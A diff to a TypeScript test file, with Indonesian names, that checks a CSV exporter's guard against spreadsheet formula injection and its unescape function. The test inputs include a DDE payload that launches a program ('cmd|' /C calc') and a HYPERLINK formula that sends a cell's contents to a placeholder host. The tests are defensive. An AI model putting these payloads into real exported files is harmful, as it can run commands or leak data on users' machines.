@@ -1,6 +1,6 @@
 import { test } from 'node:test';
 import assert from 'node:assert/strict';
-import { b64, bagikanBerkas, csv } from './csv.ts';
+import { b64, bagikanBerkas, csv, lepasJaga } from './csv.ts';
 
 test('csv cells: formula guard, quotes and empties', () => {
   const kasus: [unknown, string][] = [
@@ -22,6 +22,40 @@ test('csv cells: formula guard, quotes and empties', () => {
     [false, '"false"'],
   ];
   for (const [masuk, harap] of kasus) assert.equal(csv([[masuk]]), '\uFEFF' + harap + '\n', JSON.stringify(masuk));
+});
+
+test('csv formula guard: every cell a spreadsheet could run, and only those', () => {
+  const jaga: string[] = [
+    "-2+3+cmd|' /C calc'!A0",
+    '-1+HYPERLINK("https://contoh.test/?"&B2,"Klik")',
+    '-5+5',
+    '-5,5,5',
+    '-1.500.000',
+    '-A1',
+    '- 5',
+    '+5',
+    '+62812',
+    '=1',
+    '=',
+    '@SUM(A1)',
+    '\tisi',
+    '\rcmd',
+    '\r=1+1',
+    // an apostrophe the writer would add is doubled, so reading takes off exactly one
+    "'=1",
+    "''-x",
+  ];
+  for (const v of jaga) assert.equal(csv([[v]]), '\uFEFF"\'' + v.replace(/"/g, '""') + '"\n', JSON.stringify(v));
+  const biasa: string[] = ['-5', '-5.5', '12,5', '-12,5', '0', '150000', '-', "'-5", "'abc", 'Budi', 'a=b', '5-3', ' =1', '\n=1', '6281234567890'];
+  for (const v of biasa) assert.equal(csv([[v]]), '\uFEFF"' + v.replace(/"/g, '""') + '"\n', JSON.stringify(v));
+});
+
+test('lepasJaga takes off exactly what the writer put on', () => {
+  const nilai = ["-2+3+cmd|' /C calc'!A0", '\rcmd', '\tisi', '=1', "'=1", "''=1", "'-5", "'", "'abc", '-5', '12,5', '-', 'Budi', '+62'];
+  for (const v of nilai) {
+    const ditulis = csv([[v]]).slice(2, -2).replace(/""/g, '"');
+    assert.equal(lepasJaga(ditulis), v, JSON.stringify(v));
+  }
 });
 
 test('csv rows: ";" between cells, a line feed after every row', () => {
